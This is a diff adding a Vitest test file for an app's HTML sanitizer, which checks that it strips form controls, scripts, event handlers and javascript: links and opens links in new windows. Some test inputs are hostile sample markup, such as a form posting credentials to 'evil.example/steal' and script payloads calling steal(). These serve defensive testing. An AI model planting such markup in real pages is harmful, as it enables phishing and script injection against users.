@@ -1,0 +1,70 @@
+// @vitest-environment jsdom
+// DOMPurify reads node names through the DOM's own prototypes, which happy-dom
+// defines elsewhere: under it the cleaner keeps and drops the wrong elements.
+import { describe, expect, it } from 'vitest'
+import DOMPurify from 'dompurify'
+import { plainText, safeHtml } from '@/common/utils/safeHtml'
+
+/** The cleaned HTML as a document fragment, to ask what is left in it. */
+function cleaned(html: string): HTMLTemplateElement['content'] {
+  const template = document.createElement('template')
+  template.innerHTML = safeHtml(html)
+  return template.content
+}
+
+describe('safeHtml', () => {
+  it.each([
+    ['a form that posts elsewhere', '<form action="https://evil.example/steal" method="post"><p>请填写</p></form>', 'form'],
+    ['a text input', '<p>密码 <input type="password" name="pw"></p>', 'input'],
+    ['a submit button', '<button type="submit" formaction="https://evil.example">提交</button>', 'button'],
+    ['a select with its options', '<select name="s"><optgroup label="g"><option>一</option></optgroup></select>', 'select, option, optgroup'],
+    ['a text area', '<textarea name="t">留言</textarea>', 'textarea'],
+    ['a field set with its output', '<fieldset><output>1</output></fieldset>', 'fieldset, output'],
+    ['a data list', '<datalist id="d"><option value="a"></option></datalist>', 'datalist, option'],
+  ])('drops %s', (_label, html, controls) => {
+    expect(cleaned(html).querySelector(controls)).toBeNull()
+  })
+
+  it('keeps the words around the dropped controls', () => {
+    expect(cleaned('<form><p>请<b>注意</b>入园时间</p><button>提交</button></form>').textContent).toBe('请注意入园时间提交')
+  })
+
+  it.each([
+    ['a link out of the app', '<a href="https://example.com/notice">详情</a>'],
+    ['a link that asked for the same window', '<a href="https://example.com" target="_self" rel="opener">详情</a>'],
+    ['a link into the app', '<a href="/pages/home/index">首页</a>'],
+    ['an image-map area', '<map name="m"><area href="https://example.com" alt="a"></map>'],
+  ])('opens %s in a new window that gets no hold on the app', (_label, html) => {
+    const link = cleaned(html).querySelector('[href]')
+    expect(link?.getAttribute('target')).toBe('_blank')
+    expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
+  })
+
+  it('leaves an anchor without address as it is', () => {
+    const anchor = cleaned('<a name="top">顶部</a>').querySelector('a')
+    expect(anchor?.hasAttribute('target')).toBe(false)
+  })
+
+  it('still drops scripts, handlers and script links', () => {
+    const fragment = cleaned('<p onclick="steal()">文</p><script>steal()</script><a href="javascript:steal()">点</a>')
+    expect(fragment.querySelector('script')).toBeNull()
+    expect(fragment.querySelector('p')?.hasAttribute('onclick')).toBe(false)
+    expect(fragment.querySelector('a')?.getAttribute('href')).toBeNull()
+  })
+
+  it("leaves other users of the cleaner alone: its link rule is the app's own", () => {
+    safeHtml('<a href="https://example.com">x</a>')
+    expect(DOMPurify.sanitize('<a href="https://example.com">x</a>')).toBe('<a href="https://example.com">x</a>')
+  })
+
+  it('gives nothing for nothing', () => {
+    expect(safeHtml(null)).toBe('')
+    expect(safeHtml('')).toBe('')
+  })
+})
+
+describe('plainText', () => {
+  it('gives the visible words on one line, without the controls', () => {
+    expect(plainText('<p>入园\n须知</p><form><input value="x"><p>请带证件</p></form>')).toBe('入园 须知请带证件')
+  })
+})
